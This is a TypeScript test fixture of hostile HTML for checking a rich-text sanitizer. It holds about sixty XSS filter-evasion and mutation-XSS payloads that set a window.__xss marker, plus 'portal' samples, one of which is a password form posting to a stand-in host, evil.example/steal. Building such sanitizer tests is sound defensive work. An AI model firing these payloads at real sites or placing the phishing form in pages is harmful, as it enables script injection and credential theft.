/*
 * Hostile markup for the rich-text checks. Written for this project after the vectors the
 * public XSS filter-evasion lists describe (the OWASP XSS Filter Evasion Cheat Sheet, CC BY-SA 4.0,
 * and the well-known mutation-XSS write-ups); nothing here was downloaded. Every payload tries
 * to set window.__xss (or the parent's or top's), so any run shows.
 */
export const XSS_PAYLOADS: [name: string, html: string][] = [
  // script elements
  ['plain script', '<script>window.__xss=1</script>'],
  ['script with src', '<script src="data:text/javascript,top.__xss=1"></script>'],
  ['upper-case script', '<SCRIPT>window.__xss=1</SCRIPT>'],
  ['split script tag', '<scr<script>ipt>window.__xss=1</scr</script>ipt>'],
  ['script in attribute quotes', '<img alt="<script>window.__xss=1</script>">'],
  // event handlers
  ['img onerror', '<img src=x onerror=window.__xss=1>'],
  ['img onerror, slash separator', '<img/src="x"/onerror="window.__xss=1">'],
  ['img onerror after a quote', '<img src="x"onerror="window.__xss=1">'],
  ['img onerror with entities', '<img src=x onerror="&#119;indow.__xss=1">'],
  ['img onerror, tab and newline', '<img\tsrc=x\nonerror\t=\nwindow.__xss=1>'],
  ['svg onload', '<svg onload=window.__xss=1>'],
  ['svg animate onbegin', '<svg><animate onbegin=window.__xss=1 attributeName=x dur=1s>'],
  ['body onload', '<body onload=window.__xss=1>'],
  ['details ontoggle', '<details open ontoggle=window.__xss=1><summary>x</summary></details>'],
  ['div onmouseover', '<div onmouseover="window.__xss=1" style="width:300px;height:300px">悬停</div>'],
  ['p onclick', '<p onclick="window.__xss=1">点我</p>'],
  ['video source onerror', '<video><source onerror="window.__xss=1"></video>'],
  ['audio onerror', '<audio src=x onerror=window.__xss=1>'],
  ['input autofocus onfocus', '<input autofocus onfocus=window.__xss=1>'],
  ['marquee onstart', '<marquee onstart=window.__xss=1>x</marquee>'],
  ['a onfocus with tabindex', '<a id=f tabindex=1 onfocus=window.__xss=1 autofocus>x</a>'],
  // script and data addresses
  ['javascript: link', '<a href="javascript:window.__xss=1">点我</a>'],
  ['javascript: link, mixed case', '<a href="JaVaScRiPt:window.__xss=1">点我</a>'],
  ['javascript: link, tab inside', '<a href="jav&#x09;ascript:window.__xss=1">点我</a>'],
  ['javascript: link, leading blanks', '<a href=" &#14;  javascript:window.__xss=1">点我</a>'],
  ['javascript: link, entity-encoded', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss=1">点我</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>'],
  ['data: html link', '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3M9MTwvc2NyaXB0Pg==">点我</a>'],
  ['javascript: image', '<img src="javascript:window.__xss=1">'],
  ['data: svg image', '<img src="data:image/svg+xml,<svg onload=top.__xss=1>">'],
  ['button formaction', '<form><button formaction="javascript:window.__xss=1">提交</button></form>'],
  ['form action', '<form action="javascript:window.__xss=1"><input type=submit></form>'],
  ['svg xlink href', '<svg><a xlink:href="javascript:window.__xss=1"><text x=20 y=20>点我</text></a></svg>'],
  ['math href', '<math><maction actiontype="statusline" xlink:href="javascript:window.__xss=1">点我</maction></math>'],
  ['iframe javascript: src', '<iframe src="javascript:top.__xss=1"></iframe>'],
  ['object data', '<object data="javascript:window.__xss=1"></object>'],
  ['embed src', '<embed src="data:text/html,<script>top.__xss=1</script>">'],
  ['base href', '<base href="javascript:window.__xss=1//"><a href="/x">点我</a>'],
  // styles
  ['css expression', '<div style="width:expression(window.__xss=1)">x</div>'],
  ['css url javascript', '<div style="background:url(javascript:window.__xss=1)">x</div>'],
  ['style element import', '<style>@import "data:,*{x:expression(window.__xss=1)}";</style>'],
  ['link stylesheet', '<link rel=stylesheet href="javascript:window.__xss=1">'],
  // mutation and parser tricks
  ['math style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1></style></mglyph></table></mtext></math>'],
  ['svg style mutation', '<svg></p><style><a id="</style><img src=x onerror=window.__xss=1>">'],
  ['noscript title trick', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></noscript>'],
  ['template content', '<template><img src=x onerror=window.__xss=1></template>'],
  ['textarea breakout', '<textarea></textarea><img src=x onerror=window.__xss=1></textarea>'],
  ['title breakout', '<title><img src=x onerror=window.__xss=1></title>'],
  ['comment breakout', '<!--><img src=x onerror=window.__xss=1>-->'],
  ['cdata in html', '<![CDATA[><img src=x onerror=window.__xss=1>]]>'],
  ['nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=window.__xss=1>'],
  ['select template', '<select><template><style><img src=x onerror=window.__xss=1></style></template></select>'],
  ['xmp breakout', '<xmp><p title="</xmp><img src=x onerror=window.__xss=1>">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['frameset', '<frameset onload=window.__xss=1>'],
  ['dom clobbering', '<form id=__xss><input name=attributes></form><img name=cookie>'],
  ['isindex-like input', '<isindex type=image src=1 onerror=window.__xss=1>'],
];

/** Markup as a portal editor would send it, with hostile parts among the ordinary. */
export const PORTAL_HOSTILE: [name: string, html: string][] = [
  [
    'pasted office markup',
    '<p class="MsoNormal" style="margin:0cm" onmouseover="window.__xss=1"><span lang="EN-US">规格：50ml</span><o:p></o:p></p>' +
      '<table border="1" onmouseenter="window.__xss=1"><tr><td>成分</td><td onclick="window.__xss=1">水</td></tr></table>',
  ],
  [
    'picture gallery with handlers',
    '<p><img src="/Uploads/Picture/2025-06-01/a.png" onload="window.__xss=1" width="300"></p>' +
      '<p><img src="Uploads/nope.png" onerror="window.__xss=1" alt="缺图"></p>',
  ],
  [
    'editor embed',
    '<p>视频：</p><embed src="/Uploads/a.swf" type="application/x-shockwave-flash"><object data="/Uploads/a.swf"><param name="movie" value="javascript:window.__xss=1"></object>',
  ],
  [
    'order form in a description',
    '<form method="post" action="https://evil.example/steal"><input name="password" type="password"><button>提交</button></form>',
  ],
  [
    'outside link with script address',
    '<p><a href="https://example.com/item">官网</a> <a href="javascript:void(window.__xss=1)">联系我们</a> <a href="data:text/html,x">下载</a></p>',
  ],
  [
    'pictures from elsewhere',
    '<p><img src="https://tracker.example/pixel.gif" alt="统计"><img src="//tracker.example/p.gif"><img src="http://127.0.0.1:9/a.png" alt="别的端口"></p>' +
      '<table background="https://tracker.example/bg.png"><tr><td background="https://tracker.example/td.png">表格</td></tr></table>',
  ],
  [
    'media from elsewhere',
    '<video src="https://tracker.example/v.mp4" poster="https://tracker.example/poster.png" autoplay></video>' +
      '<audio src="https://tracker.example/a.mp3" autoplay></audio><video><source src="https://tracker.example/s.mp4"><track src="https://tracker.example/t.vtt"></video>' +
      '<picture><source srcset="https://tracker.example/s.png"><img src="/Uploads/Picture/2025-06-01/a.png" alt="本站"></picture>',
  ],
  [
    'font and center tags',
    '<center><font color="red" size="5" onclick="window.__xss=1">限时特价</font></center><div align="center">包邮</div>',
  ],
];
